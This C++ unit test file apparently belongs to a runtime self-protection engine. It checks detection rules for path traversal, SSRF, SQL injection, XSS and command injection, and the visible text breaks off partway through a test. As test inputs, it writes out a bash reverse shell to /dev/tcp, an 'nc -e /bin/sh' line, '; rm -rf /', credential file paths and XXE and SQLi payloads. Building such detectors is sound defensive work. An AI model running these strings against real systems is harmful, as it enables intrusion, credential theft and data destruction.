#include "security.h"

#include <fmt/format.h>
#include <gtest/gtest.h>
#include <re2/re2.h>
#include <unicode/bytestream.h>
#include <unicode/casemap.h>
#include <unicode/uchar.h>

#include <atomic>
#include <cstdlib>
#include <latch>
#include <memory>
#include <random>
#include <set>
#include <span>
#include <string>
#include <thread>
#include <vector>

#include "security_pattern.h"
#include "text.h"

using namespace std::string_literals;

namespace {

const SecurityEngine& engine() {
  return SecurityEngine::global();
}

const Rule* find_rule(RuleList list, std::string_view name) {
  for (const Rule& rule : engine().rules(list)) {
    if (rule.name == name) return &rule;
  }
  return nullptr;
}

std::optional<size_t> index_of(RuleList list, std::string_view name) {
  const std::vector<Rule>& rules = engine().rules(list);
  for (size_t i = 0; i < rules.size(); ++i) {
    if (rules[i].name == name) return i;
  }
  return std::nullopt;
}

bool rule_matches(const Rule& rule, std::string_view text) {
  return RE2::PartialMatch(text, *rule.pattern);
}

std::string first_rule(RuleList list, std::string_view text) {
  std::optional<size_t> i = engine().first_match(list, text);
  return i ? std::string(engine().rules(list)[*i].name) : "";
}

constexpr RuleList kLists[] = {RuleList::Path, RuleList::WriteContent, RuleList::Url,
                               RuleList::Payload, RuleList::Header};

// ---------------------------------------------------------------------------
// The meaning of every rule: one text it blocks and one near miss it passes.

struct RuleCase {
  RuleList list;
  const char* rule;
  std::string blocks;
  std::string passes;
};

const RuleCase kRuleCases[] = {
    // path
    {RuleList::Path, "path_traversal_dotdot", "../etc", "a..b/c"},
    {RuleList::Path, "path_traversal_encoded", "%2E%2E%2Fetc", "%2e%2f"},
    {RuleList::Path, "path_traversal_backslash", "a\\\\b", "a\\b"},
    {RuleList::Path, "null_byte", "a\0b"s, "a%0b"},
    {RuleList::Path, "etc_shadow", "/ETC/Passwd", "/etc/hosts"},
    {RuleList::Path, "etc_ssh", "/etc/ssh/sshd_config", "/etc/sshd"},
    {RuleList::Path, "ssh_keys", "/home/u/.ssh/id_rsa", "/home/u/.ssh/config"},
    {RuleList::Path, "env_files", "config/.env", "config/.envoy"},
    {RuleList::Path, "git_directory", "repo/.git/config", "repo/.github/x"},
    {RuleList::Path, "proc_self", "/proc/self/environ", "/proc/selfie"},
    {RuleList::Path, "windows_sam", "C:\\Windows\\System32\\config\\SAM",
     "C:\\Windows\\System32\\config\\system"},
    {RuleList::Path, "docker_socket", "/var/run/docker.sock", "/var/run/docker-sock"},
    {RuleList::Path, "kube_config", "/home/u/.kube/config", "/home/u/.kube/cache"},
    {RuleList::Path, "aws_credentials", "~/.aws/credentials", "~/.aws/cli"},
    {RuleList::Path, "glob_injection", "data/*.txt", "data/file.txt"},
    // write content
    {RuleList::WriteContent, "php_shell", "<?php echo 1; ?>", "the system is up"},
    {RuleList::WriteContent, "python_shell", "import os; os.listdir()", "import osmosis"},
    {RuleList::WriteContent, "perl_shell", "#!/usr/bin/perl\nprint 1", "#!/usr/bin/python"},
    {RuleList::WriteContent, "jsp_shell", "Runtime.getRuntime().exec(cmd)",
     "Runtime.getRuntime().gc()"},
    {RuleList::WriteContent, "bash_reverse", "/bin/bash -i >& /dev/tcp/1.2.3.4/80",
     "/bin/bash script.sh"},
    {RuleList::WriteContent, "powershell_exec", "powershell -enc AAAA", "powershell -nop"},
    {RuleList::WriteContent, "sql_in_file", "DROP TABLE users", "drop the table"},
    {RuleList::WriteContent, "xss_in_file", "<script>alert(1)</script>", "<scripts>"},
    // url
    {RuleList::Url, "ssrf_localhost", "http://127.0.0.1:8080/", "http://example.com/"},
    {RuleList::Url, "ssrf_private_a", "http://10.1.2.3/", "http://10.1.2/"},
    {RuleList::Url, "ssrf_private_b", "http://172.16.0.1/", "http://172.15.0.1/"},
    {RuleList::Url, "ssrf_private_c", "http://192.168.1.1/", "http://192.169.1.1/"},
    {RuleList::Url, "ssrf_link_local", "http://169.254.1.2/", "http://169.253.1.2/"},
    {RuleList::Url, "ssrf_metadata", "http://METADATA.google.internal/v1/",
     "http://metadata-google.example/"},
    {RuleList::Url, "ssrf_file_proto", "FILE:///tmp/x", "see file:///tmp/x"},
    {RuleList::Url, "ssrf_gopher", "gopher://h:70/_x", "x gopher://h/"},
    {RuleList::Url, "ssrf_dict", "dict://h:11211/stat", "http://dict.org/"},
    {RuleList::Url, "ssrf_decimal_ip", "https://3232235777/", "https://3232235777a/"},
    {RuleList::Url, "ssrf_hex_ip", "http://0xC0A80101/", "http://0xC0A/"},
    {RuleList::Url, "ssrf_octal_ip", "http://0300.0250.1.1/", "http://03.1.1.1/"},
    {RuleList::Url, "url_creds", "https://user:pass@example.com/", "https://user@example.com/"},
    {RuleList::Url, "url_api_key", "https://x/?token=abcdefgh", "https://x/?token=abcdefg"},
    {RuleList::Url, "open_redirect", "https://x/?next=https://evil", "https://x/?next=/home"},
    {RuleList::Url, "url_traversal", "https://x/../etc", "https://x/..etc"},
    // payload
    {RuleList::Payload, "sqli_or_true", "id=1 OR 1=1", "color 1=1"},
    {RuleList::Payload, "sqli_and_true", "x AND 1=1", "band 1=1"},
    {RuleList::Payload, "sqli_union", "1 UNION ALL SELECT password", "reunion select"},
    {RuleList::Payload, "sqli_stacked", "1; DROP users", "1; dropped"},
    {RuleList::Payload, "sqli_comment", "admin'--", "admin'-x"},
    {RuleList::Payload, "sqli_inline_comment", "UNION/**/SELECT", "/* comment */ text"},
    {RuleList::Payload, "sqli_mysql_version", "/*!50000SELECT*/", "/*!50000 foo*/"},
    {RuleList::Payload, "sqli_sleep", "SLEEP(5)", "sleep well"},
    {RuleList::Payload, "sqli_extractvalue", "extractvalue (1,2)", "extractvalue"},
    {RuleList::Payload, "sqli_hex", "CHAR(65, 66)", "char(65)"},
    {RuleList::Payload, "sqli_schema", "information_schema.tables", "information schema"},
    {RuleList::Payload, "sqli_functions", "LOAD_FILE('/etc/passwd')", "load file"},
    {RuleList::Payload, "sqli_tautology", "x = 1 = 1", "1=10"},
    {RuleList::Payload, "sqli_quote_pairs", "' ; '", "';x'"},
    {RuleList::Payload, "sqli_xp_cmdshell", "EXEC XP_CMDSHELL 'dir'", "xp_cmd shell"},
    {RuleList::Payload, "sqli_conditional", "CASE WHEN 1=1 THEN 'a'", "case when done then"},
    {RuleList::Payload, "xss_script_tag", "<script>alert(1)</script>", "<scripting>"},
    {RuleList::Payload, "xss_script_close", "</SCRIPT>", "</scrip>"},
    {RuleList::Payload, "xss_event_handler", "<img onerror=alert(1)>", "<img xonerror=x>"},
    {RuleList::Payload, "xss_javascript_uri", "JavaScript :alert(1)", "javascript alert"},
    {RuleList::Payload, "xss_data_uri", "data:text/html;base64,xx", "data:text/plain"},
    {RuleList::Payload, "xss_vbscript", "vbscript:msgbox", "vbscript msgbox"},
    {RuleList::Payload, "xss_svg_onload", "<svg/onload=alert(1)>", "<svg>onload="},
    {RuleList::Payload, "xss_img_onerror", "<img src=x onerror=alert(1)>", "<img src=x> onerror="},
    {RuleList::Payload, "xss_iframe", "<iframe src=x>", "<iframes"},
    {RuleList::Payload, "xss_object_embed", "<embed src=x>", "<embedded>"},
    {RuleList::Payload, "xss_expression", "width: expression(alert(1))", "expression of interest"},
    {RuleList::Payload, "xss_import", "@import url(x)", "@importance"},
    {RuleList::Payload, "xss_base_tag", "<base href=x>", "<baseline>"},
    {RuleList::Payload, "xss_dom_sink", "document.cookie", "document cookie"},
    {RuleList::Payload, "xss_innerhtml", "el.innerHTML = x", "innerHTML;"},
    {RuleList::Payload, "xss_style_behavior", "behavior: url(x.htc)", "behavior is"},
    {RuleList::Payload, "xss_angular_expr", "{{7*7}}", "{{7*7}"},
    {RuleList::Payload, "xss_polyglot", "<s-c-r-i-p-t", "<sacript"},
    {RuleList::Payload, "cmdi_pipe", "x | cat /etc/passwd", "x | category"},
    {RuleList::Payload, "cmdi_subshell", "$(whoami)", "$(WHOAMI)"},
    {RuleList::Payload, "cmdi_backtick", "`cat /etc/passwd`", "`cat /etc/passwd"},
    {RuleList::Payload, "cmdi_semicolon", "; rm -rf /", "; rmdir x"},
    {RuleList::Payload, "cmdi_ampersand", "&& curl http://x", "& curl http://x"},
    {RuleList::Payload, "cmdi_newline", "%0acat /etc/passwd", "%0acatalog"},
    {RuleList::Payload, "cmdi_reverse_shell", "nc -e /bin/sh 1.2.3.4", "nc -l 80"},
    {RuleList::Payload, "cmdi_brace", "{a,b} && bash", "{a,b} rebash"},
    {RuleList::Payload, "cmdi_ifs", "cat${IFS}/etc/passwd", "cat${ifs}/etc/passwd"},
    {RuleList::Payload, "cmdi_oneliner", "python3 -c 'import os'", "python3 -m http.server"},
    {RuleList::Payload, "ldap_wildcard", "(*)", "(*x)"},
    {RuleList::Payload, "ldap_injection", "*)(|(uid=*", ") x ("},
    {RuleList::Payload, "xxe_entity", "<!ENTITY xxe SYSTEM 'file:///etc/passwd'>", "<!ENTITYxxe"},
    {RuleList::Payload, "xxe_xinclude", "<xi:include href=x/>", "<xinclude"},
    {RuleList::Payload, "xxe_parameter", "<!ENTITY % file SYSTEM", "<!ENTITY %file"},
    {RuleList::Payload, "ssti_jinja", "{{ config }}", "{ config }"},
    {RuleList::Payload, "ssti_mako", "${7*7}", "${7*7"},
    {RuleList::Payload, "ssti_freemarker", "<#assign x=1>", "<#list x>"},
    {RuleList::Payload, "ssti_erb", "<%= 7*7 %>", "<% 7*7 %>"},
    {RuleList::Payload, "ssti_twig", "{% if x %}", "{% iffy %}"},
    {RuleList::Payload, "ssti_velocity", "#set($x=1)", "#settings"},
    {RuleList::Payload, "http_smuggle", "Transfer-Encoding: chunked Content-Length: 5",
     "Transfer-Encoding: chunked\nContent-Length: 5"},
    {RuleList::Payload, "crlf_injection", "%0d%0aset-cookie: x", "%0d%0aSet-Cookie: x"},
    {RuleList::Payload, "hpp_pollution", "a=1&b=2", "a=1"},
    {RuleList::Payload, "sqli_no_space", "SELECT(1)", "select (1)"},
    {RuleList::Payload, "sqli_comment_space", "SELECT/**/password", "SELECT/**/ password"},
    {RuleList::Payload, "sqli_procedure", "PROCEDURE ANALYSE(", "procedure analysis("},
    {RuleList::Payload, "sqli_oob_unc", "LOAD_FILE('\\\\\\\\evil\\share')",
     "load_file('\\\\evil\\share')"},
    // header
    {RuleList::Header, "header_crlf", "a%0db", "a%0eb"},
    {RuleList::Header, "header_injection", "Set-Cookie: a=b", "Set-Cookie a=b"},
    {RuleList::Header, "header_xss", "<SCRIPT", "<scr"},
    {RuleList::Header, "log_injection", "%0a[info] fake entry", "%0a information"},
    {RuleList::Header, "log_ansi_escape", "\x1b[31mred", "\x1b]0;title"},
    {RuleList::Header, "host_header", "Host: 127.0.0.1", "X-Host: 127.0.0.1"},
    {RuleList::Header, "xff_spoof", "X-Forwarded-For: 10.0.0.1", "X-Forwarded-For: 8.8.8.8"},
};

TEST(SecurityRules, EveryRuleBlocksAndPasses) {
  std::set<std::string> covered;
  for (const RuleCase& c : kRuleCases) {
    SCOPED_TRACE(c.rule);
    const Rule* rule = find_rule(c.list, c.rule);
    ASSERT_NE(rule, nullptr);
    covered.insert(c.rule);
    EXPECT_TRUE(rule_matches(*rule, c.blocks)) << "should block: " << c.blocks;
    EXPECT_FALSE(rule_matches(*rule, c.passes)) << "should pass: " << c.passes;
    // The list check reports this rule or one listed before it.
    std::optional<size_t> first = engine().first_match(c.list, c.blocks);
    ASSERT_TRUE(first.has_value());
    EXPECT_LE(*first, *index_of(c.list, c.rule));
    EXPECT_EQ(first, engine().first_match_one_by_one(c.list, c.blocks));
    EXPECT_EQ(engine().first_match(c.list, c.passes),
              engine().first_match_one_by_one(c.list, c.passes));
  }
  EXPECT_EQ(covered.size(), 108u);
}

TEST(SecurityRules, TableShape) {
  EXPECT_EQ(engine().path_rules().size(), 15u);
  EXPECT_EQ(engine().write_content_rules().size(), 8u);
  EXPECT_EQ(engine().url_rules().size(), 16u);
  EXPECT_EQ(engine().payload_rules().size(), 62u);
  EXPECT_EQ(engine().header_rules().size(), 7u);
  std::set<std::string_view> names;
  for (RuleList list : kLists) {
    std::span<const RuleSpec> table = rule_table(list);
    ASSERT_EQ(table.size(), engine().rules(list).size());
    for (size_t i = 0; i < table.size(); ++i) {
      EXPECT_EQ(engine().rules(list)[i].name, table[i].name);
      EXPECT_EQ(engine().rules(list)[i].category, table[i].category);
      EXPECT_TRUE(names.insert(table[i].name).second) << table[i].name;
    }
  }
  // Stored texts are kept exactly as written.
  EXPECT_STREQ(rule_table(RuleList::Url)[5].pattern,
               R"((?i)(metadata\.google|169\.254\.169\.254|100\.100\.100\.200))");
  EXPECT_STREQ(rule_table(RuleList::Payload)[32].pattern, R"(\{\{.*\}\})");
  EXPECT_STREQ(rule_table(RuleList::Payload)[49].pattern,
               rule_table(RuleList::Payload)[32].pattern);
  EXPECT_STREQ(rule_table(RuleList::Payload)[61].pattern, R"((?i)load_file\s*\(\s*'\\\\\\\\)");
}

TEST(SecurityRules, CategoryNamesAndOrder) {
  const char* const names[] = {
      "SqlInjection",
      "CrossSiteScripting",
      "CommandInjection",
      "PathTraversal",
      "LdapInjection",
      "XxeInjection",
      "TemplateInjection",
      "HeaderInjection",
      "LogInjection",
      "ShellUpload",
      "Ssrf",
      "SensitiveFile",
      "CredentialLeak",
      "ProtocolSmuggling",
      "DirectoryListing",
      "NullByte",
      "OpenRedirect",
  };
  for (int i = 0; i < 17; ++i) {
    EXPECT_EQ(category_name(static_cast<Category>(i)), names[i]);
  }
  EXPECT_EQ(static_cast<int>(Category::OpenRedirect), 16);
}

// ---------------------------------------------------------------------------
// Unicode meanings of \b, \d, \s, \w, case folding and anchors.

struct UnicodeCase {
  RuleList list;
  const char* rule;
  std::string text;
  bool matches;
};

const UnicodeCase kUnicodeCases[] = {
    // \b before a keyword: start of text or a non-word character, never a
    // letter, mark, digit or underscore of any script.
    {RuleList::Payload, "sqli_or_true", "or 1=1", true},
    {RuleList::Payload, "sqli_or_true", "é or 1=1", true},
    {RuleList::Payload, "sqli_or_true", "éor 1=1", false},
    {RuleList::Payload, "sqli_or_true", "Жor 1=1", false},
    {RuleList::Payload, "sqli_or_true", "漢or 1=1", false},
    {RuleList::Payload, "sqli_or_true", "e\u0301or 1=1", false},  // combining acute
    {RuleList::Payload, "sqli_or_true", "١or 1=1", false},        // Arabic-Indic one
    {RuleList::Payload, "sqli_or_true", "_or 1=1", false},
    {RuleList::Payload, "sqli_or_true", "«or 1=1", true},
    {RuleList::Payload, "sqli_or_true", "\u00a0or 1=1", true},
    {RuleList::Payload, "sqli_or_true", "\nor 1=1", true},
    {RuleList::Payload, "sqli_or_true", "x'OR 1=1", true},
    // \b after "or" is implied by the white space that must follow.
    {RuleList::Payload, "sqli_or_true", "oré 1=1", false},
    {RuleList::Payload, "sqli_or_true", "or\v1=1", true},  // vertical tab
    {RuleList::Payload, "sqli_or_true", "or\u20031=1", true},
    {RuleList::Payload, "sqli_or_true", "or\u200b1=1", false},  // zero width space
    // \d inside brackets is every decimal digit.
    {RuleList::Payload, "sqli_or_true", "or ١=١", true},
    {RuleList::Payload, "sqli_or_true", "or ²=²", false},  // superscript: not a decimal digit
    {RuleList::Payload, "sqli_and_true", "x AND 1=1", true},
    {RuleList::Payload, "sqli_and_true", "éand 1=1", false},
    {RuleList::Payload, "sqli_and_true", "é and 1=1", true},
    {RuleList::Payload, "sqli_and_true", "and\u30001=1", true},
    {RuleList::Payload, "sqli_union", "union select", true},
    {RuleList::Payload, "sqli_union", "x·union select·", true},
    {RuleList::Payload, "sqli_union", "ñunion select", false},
    {RuleList::Payload, "sqli_union", "union selectñ", false},
    {RuleList::Payload, "sqli_union", "union select_", false},
    {RuleList::Payload, "sqli_union", "union select1", false},
    {RuleList::Payload, "sqli_union", "union select-", true},
    {RuleList::Payload, "sqli_union", "UNION\u0085ALL\u1680SELECT", true},
    {RuleList::Payload, "sqli_union", "union select\u0301", false},
    {RuleList::Payload, "sqli_stacked", "; drop", true},
    {RuleList::Payload, "sqli_stacked", ";\vdrop!", true},
    {RuleList::Payload, "sqli_stacked", "; dropé", false},
    {RuleList::Payload, "sqli_stacked", "; drop\u200d", false},  // Join_Control is a word character
    {RuleList::Payload, "sqli_tautology", "1=1", true},
    {RuleList::Payload, "sqli_tautology", "x 1 = 1 y", true},
    {RuleList::Payload, "sqli_tautology", "é1=1", false},
    {RuleList::Payload, "sqli_tautology", "1=1é", false},
    {RuleList::Payload, "sqli_tautology", "1=1٣", false},
    {RuleList::Payload, "sqli_tautology", "1=1€", true},
    {RuleList::Payload, "sqli_tautology", "€1=1", true},
    {RuleList::Payload, "xss_event_handler", "onload=", true},
    {RuleList::Payload, "xss_event_handler", "\"onload =", true},
    {RuleList::Payload, "xss_event_handler", "üonload=", false},
    {RuleList::Payload, "xss_event_handler", "on\u212Aeyup=", true},  // Kelvin sign folds to k
    {RuleList::Payload, "cmdi_pipe", "| cat", true},
    {RuleList::Payload, "cmdi_pipe", "| caté", false},
    {RuleList::Payload, "cmdi_pipe", "| cat\u00a0x", true},
    {RuleList::Payload, "cmdi_pipe", "|\vsh", true},
    {RuleList::Payload, "cmdi_subshell", "$(id)", true},
    {RuleList::Payload, "cmdi_subshell", "$(idé)", false},
    {RuleList::Payload, "cmdi_semicolon", ";rm", true},
    {RuleList::Payload, "cmdi_semicolon", ";rmß", false},
    {RuleList::Payload, "cmdi_ampersand", "&& sh\n", true},
    {RuleList::Payload, "cmdi_ampersand", "&& shα", false},
    {RuleList::Payload, "cmdi_newline", "\\n rm", true},
    {RuleList::Payload, "cmdi_newline", "\\n rmé", false},
    // ".*\b(bash|sh|cmd)\b": ".*" ends in a non-word character, or is empty.
    {RuleList::Payload, "cmdi_brace", "{a}sh", true},
    {RuleList::Payload, "cmdi_brace", "{a} x sh", true},
    {RuleList::Payload, "cmdi_brace", "{a}xsh", false},
    {RuleList::Payload, "cmdi_brace", "{a} ésh", false},
    {RuleList::Payload, "cmdi_brace", "{a} ésh sh", true},
    {RuleList::Payload, "cmdi_brace", "{a}\nsh", false},  // "." stops at a line feed
    {RuleList::Payload, "cmdi_brace", "{a}\u2028sh", true},
    {RuleList::Payload, "cmdi_brace", "{a} bashé", false},
    {RuleList::Payload, "ssti_twig", "{%- if", true},
    {RuleList::Payload, "ssti_twig", "{% ifé", false},
    {RuleList::Payload, "ssti_velocity", "#\vset", true},
    {RuleList::Payload, "ssti_velocity", "# setŝ", false},
    {RuleList::Header, "log_injection", "%0a x error", true},
    {RuleList::Header, "log_injection", "%0a x errors", false},
    {RuleList::Header, "log_injection", "%0a x errorés", false},
    {RuleList::Header, "log_injection", "%0a x error\n", true},
    {RuleList::Header, "log_injection", "%0a\nerror", false},
    // \d outside brackets.
    {RuleList::Url, "ssrf_private_a", "http://10.١.٢.٣/", true},
    {RuleList::Url, "ssrf_private_a", "http://10.①.2.3/", false},
    {RuleList::Url, "ssrf_decimal_ip", "http://３２３２２３５７７７/", true},  // full-width digits
    // \s inside brackets.
    {RuleList::Payload, "xss_script_tag", "<script\u00a0src=x>", true},
    {RuleList::Payload, "xss_script_tag", "<script\u200bsrc=x>", false},
    {RuleList::Payload, "xss_script_tag", "<script\u180esrc=x>", false},
    // \w outside and inside brackets.
    {RuleList::Payload, "hpp_pollution", "é=1&ü=2", true},
    {RuleList::Payload, "hpp_pollution", "€=1&€=2", false},
    {RuleList::Payload, "hpp_pollution", "a=1&٣=2", true},
    {RuleList::Payload, "hpp_pollution", "a=\n&b=2", false},
    {RuleList::Payload, "hpp_pollution", "a=" + std::string(199, 'x') + "&b=", true},
    {RuleList::Payload, "hpp_pollution", "a=" + std::string(200, 'x') + "&b=", true},
    {RuleList::Payload, "hpp_pollution", "a=" + std::string(201, 'x') + "&b=", false},
    {RuleList::Payload, "hpp_pollution", "a=" + std::string(100, 'x') + "é" + "&b=", true},
    {RuleList::Payload, "xss_polyglot", "<s·c·r·i·p·t", true},
    {RuleList::Payload, "xss_polyglot", "<sécript", false},
    {RuleList::Payload, "xss_polyglot", "<s\u0301cript", false},
    {RuleList::Path, "env_files", "x/.env.ﾛｰｶﾙ", true},
    {RuleList::Path, "env_files", "x/.env.loc-al", false},
    // Case folding is Unicode simple folding.
    {RuleList::Payload, "xss_script_tag", "<ſcript>", true},   // long s folds to s
    {RuleList::Payload, "xss_script_tag", "<SCRİPT>", false},  // dotted capital I does not
    {RuleList::Payload, "cmdi_ifs", "${ifs}", false},
    // "$" is the very end only, "^" the very start only.
    {RuleList::Path, "env_files", "a/.env\n", false},
    {RuleList::Path, "git_directory", "a/.git", true},
    {RuleList::Path, "git_directory", "a/.git\n", false},
    {RuleList::Url, "ssrf_file_proto", "\nfile:///x", false},
    {RuleList::Header, "host_header", "X: y\nHost: localhost", false},
    // "." is everything but a line feed.
    {RuleList::Payload, "xss_angular_expr", "{{a\r}}", true},
    {RuleList::Payload, "xss_angular_expr", "{{a\u0085}}", true},
    {RuleList::Payload, "xss_angular_expr", "{{a\n}}", false},
};

TEST(SecurityRules, UnicodeSemantics) {
  for (const UnicodeCase& c : kUnicodeCases) {
    SCOPED_TRACE(std::string(c.rule) + " on \"" + c.text + "\"");
    const Rule* rule = find_rule(c.list, c.rule);
    ASSERT_NE(rule, nullptr);
    EXPECT_EQ(rule_matches(*rule, c.text), c.matches);
    EXPECT_EQ(engine().first_match(c.list, c.text),
              engine().first_match_one_by_one(c.list, c.text));
  }
}

// Classes are compiled without case folding; that is only the same set as
// folding would give when no member has a case variant outside the class.
TEST(SecurityRules, ClassesAreClosedUnderCaseMapping) {
  for (const char* escape : {"\\w", "\\d", "\\s"}) {
    auto rule = SecurityEngine::r("t", std::string("^") + escape + "$", Category::SqlInjection);
    ASSERT_TRUE(rule.ok()) << rule.error();
    constexpr UChar32 kEnd = 0x32000;
    std::vector<bool> member(kEnd);
    for (UChar32 c = 0; c < kEnd; ++c) {
      std::string s;
      append_utf8(s, static_cast<uint32_t>(c));
      member[c] = c < 0xD800 || c > 0xDFFF ? RE2::FullMatch(s, *rule->pattern) : false;
    }
    for (UChar32 c = 0; c < kEnd; ++c) {
      for (UChar32 m :
           {u_foldCase(c, U_FOLD_CASE_DEFAULT), u_tolower(c), u_toupper(c), u_totitle(c)}) {
        if (m < kEnd) {
          ASSERT_EQ(member[c], member[m]) << escape << " " << std::hex << c;
        }
      }
    }
  }
  // A negated word class under "(?i)" is exactly the non-word characters.
  auto negated = SecurityEngine::r("t", R"((?i)^[^\w]$)", Category::SqlInjection);
  auto word = SecurityEngine::r("w", R"(^\w$)", Category::SqlInjection);
  ASSERT_TRUE(negated.ok() && word.ok());
  for (uint32_t c : {0x41u, 0x4Bu, 0x212Au, 0x17Fu, 0x130u, 0x2Du, 0x20ACu, 0x1E9Eu, 0x345u}) {
    std::string s;
    append_utf8(s, c);
    EXPECT_NE(RE2::FullMatch(s, *negated->pattern), RE2::FullMatch(s, *word->pattern)) << c;
  }
}

struct BoundaryForm {
  const char* pattern;
  std::string text;
  bool matches;
};

TEST(SecurityRules, WordBoundaryForms) {
  const BoundaryForm forms[] = {
      {R"(\bfoo\b)", "foo", true},
      {R"(\bfoo\b)", "a foo.", true},
      {R"(\bfoo\b)", "éfoo", false},
      {R"(\bfoo\b)", "fooé", false},
      {R"(\b-x)", "a-x", true},  // before a non-word character: a word character before it
      {R"(\b-x)", "-x", false},
      {R"(\b-x)", " -x", false},
      {R"(x-\b)", "x-a", true},
      {R"(x-\b)", "x-", false},
      {R"(a\b-)", "a-", true},
      {R"(a\bb)", "ab", false},  // never true between two word characters
      {R"((x\b|y)z)", "xz", false},
  };
  for (const BoundaryForm& f : forms) {
    SCOPED_TRACE(std::string(f.pattern) + " on " + f.text);
    auto rule = SecurityEngine::r("t", f.pattern, Category::SqlInjection);
    ASSERT_TRUE(rule.ok()) << rule.error();
    EXPECT_EQ(rule_matches(*rule, f.text), f.matches);
  }
}

TEST(SecurityRules, ConstructionErrors) {
  struct Bad {
    const char* pattern;
  };
  const Bad bad[] = {{"("},     {"a)"},         {"[abc"},           {"x**"},
                     {R"(\b)"}, {R"(x*\bfoo)"}, {R"((foo\b)+bar)"}, {R"(\B)"},
                     {R"(\q)"}};
  for (const Bad& b : bad) {
    auto rule = SecurityEngine::r("broken", b.pattern, Category::NullByte);
    ASSERT_FALSE(rule.ok()) << b.pattern;
    EXPECT_EQ(rule.error().rfind("RASP: bad regex in rule 'broken': ", 0), 0u) << rule.error();
  }
  auto good = SecurityEngine::r("fine", R"((?i)\bselect\s+\d+\b)", Category::SqlInjection);
  ASSERT_TRUE(good.ok()) << good.error();
  EXPECT_EQ(good->name, "fine");
  EXPECT_EQ(good->category, Category::SqlInjection);
  EXPECT_TRUE(rule_matches(*good, "SELECT ٤٢;"));
  EXPECT_FALSE(rule_matches(*good, "reselect 42"));
}

// ---------------------------------------------------------------------------
// Checks and their messages.

TEST(SecurityChecks, BlockMessages) {
  const SecurityEngine& e = engine();
  EXPECT_EQ(e.check_path("/etc/passwd"),
            "RASP BLOCKED [SensitiveFile]: '/etc/passwd' matched rule 'etc_shadow'");
  EXPECT_EQ(e.check_url("http://127.0.0.1:8080/"),
            "RASP BLOCKED [Ssrf]: URL 'http://127.0.0.1:8080/' matched rule 'ssrf_localhost'");
  EXPECT_EQ(e.check_headers("Host: 127.0.0.1"),
            "RASP BLOCKED [Ssrf]: header matched rule 'host_header'");
  EXPECT_EQ(e.check_payload("a=1&b=2"),
            "RASP BLOCKED [SqlInjection]: payload matched rule 'hpp_pollution'");
  EXPECT_EQ(e.check_write_content("<?php echo 1; ?>"),
            "RASP BLOCKED [ShellUpload]: write content matched rule 'php_shell'");
  // A URL's password never appears in a block, whichever rule it meets; the
  // rest of the URL does.
  EXPECT_EQ(e.check_url("https://admin:hunter2@example.com/x"),
            "RASP BLOCKED [CredentialLeak]: URL 'https://admin:***@example.com/x' matched rule "
            "'url_creds'");
  EXPECT_EQ(e.check_url("http://user:p@ss@localhost/?next=http://u:pw@10.0.0.1/"),
            "RASP BLOCKED [Ssrf]: URL 'http://user:***@localhost/?next=http://u:***@10.0.0.1/' "
            "matched rule 'ssrf_localhost'");
  EXPECT_EQ(e.check(RuleList::Url, "HTTP://Admin:Hunter%32@LOCALHOST/", true),
            "RASP BLOCKED [Ssrf]: URL 'http://admin:***@localhost/' matched rule "
            "'ssrf_localhost'");
  for (RuleList list : kLists) EXPECT_EQ(e.first_match(list, ""), std::nullopt);
  EXPECT_EQ(e.check_path("data/report.txt"), std::nullopt);
  EXPECT_EQ(e.check_url("https://example.com/index.html"), std::nullopt);
  EXPECT_EQ(e.check_payload("Host: 127.0.0.1"), std::nullopt);
  EXPECT_EQ(e.check_headers("GET / HTTP/1.1\r\nHost: 127.0.0.1"), std::nullopt);
}

TEST(SecurityChecks, FirstMatchWins) {
  struct Case {
    RuleList list;
    std::string text;
    const char* first;
  };
  const Case cases[] = {
      {RuleList::Payload, "{{7*7}}", "xss_angular_expr"},
      {RuleList::Payload, "{{ x }}", "xss_angular_expr"},
      {RuleList::Payload, "1 or 1=1", "sqli_or_true"},
      {RuleList::Payload, "' ; '", "sqli_quote_pairs"},
      {RuleList::Payload, "x=1&y=2 union select 1", "sqli_union"},
      {RuleList::Payload, "${x} <%= y %>", "ssti_mako"},
      {RuleList::Path, "../../etc/passwd", "path_traversal_dotdot"},
      {RuleList::Path, "/etc/passwd\0"s, "null_byte"},
      {RuleList::Path, std::string(kEncodingDepthMarker), "path_traversal_dotdot"},
      {RuleList::Url, std::string(kEncodingDepthMarker), "url_traversal"},
      {RuleList::Url, "http://169.254.169.254/latest/", "ssrf_link_local"},
      {RuleList::Url, "http://user:pw@localhost/", "ssrf_localhost"},
      {RuleList::Header, "%0d%0aSet-Cookie: a", "header_crlf"},
      {RuleList::WriteContent, "<?php system('ls'); ?>", "php_shell"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(first_rule(c.list, c.text), c.first);
    EXPECT_EQ(engine().first_match(c.list, c.text),
              engine().first_match_one_by_one(c.list, c.text));
  }
}

// Installs waivers for one test and puts back what was there.
class ScopedWaivers {
 public:
  explicit ScopedWaivers(const RuleWaivers& waivers) : saved_(installed_rule_waivers()) {
    install_rule_waivers(waivers);
  }
  ~ScopedWaivers() { install_rule_waivers(saved_); }

 private:
  RuleWaivers saved_;
};

RuleWaivers waiving(std::initializer_list<const char*> names) {
  RuleWaivers waivers;
  for (const char* name : names) {
    std::optional<RulePlace> place = ::find_rule(name);
    EXPECT_TRUE(place) << name;
    if (place) waivers.waive(place->list, place->index);
  }
  return waivers;
}

// A waived rule never matches: the first rule that matches and is not waived
// is reported, on short texts, on long ones (the factor screen) and on
// ill-formed UTF-8, and waivers of one list leave the others alone.
TEST(SecurityChecks, WaivedRulesAreSkipped) {
  const SecurityEngine& e = engine();
  std::string prose(4000, 'a');
  for (size_t i = 80; i < prose.size(); i += 81) prose[i] = ' ';
  struct Case {
    std::initializer_list<const char*> waived;
    RuleList list;
    std::string text;
    std::optional<std::string> block;
  } cases[] = {
      {{},
       RuleList::Payload,
       "{{7*7}}",
       "RASP BLOCKED [CrossSiteScripting]: payload matched rule 'xss_angular_expr'"},
      {{"xss_angular_expr"},
       RuleList::Payload,
       "{{7*7}}",
       "RASP BLOCKED [TemplateInjection]: payload matched rule 'ssti_jinja'"},
      {{"xss_angular_expr", "ssti_jinja"}, RuleList::Payload, "{{7*7}}", std::nullopt},
      {{"xss_angular_expr", "ssti_jinja"},
       RuleList::Payload,
       prose + "{{7*7}}" + prose,
       std::nullopt},
      {{"xss_angular_expr"},
       RuleList::Payload,
       prose + "{{7*7}}" + prose,
       "RASP BLOCKED [TemplateInjection]: payload matched rule 'ssti_jinja'"},
      {{"xss_angular_expr", "ssti_jinja"}, RuleList::Payload, "{{\xff}}", std::nullopt},
      {{"cmdi_backtick"},
       RuleList::Payload,
       "see `tools/x` and a=1&b=2",
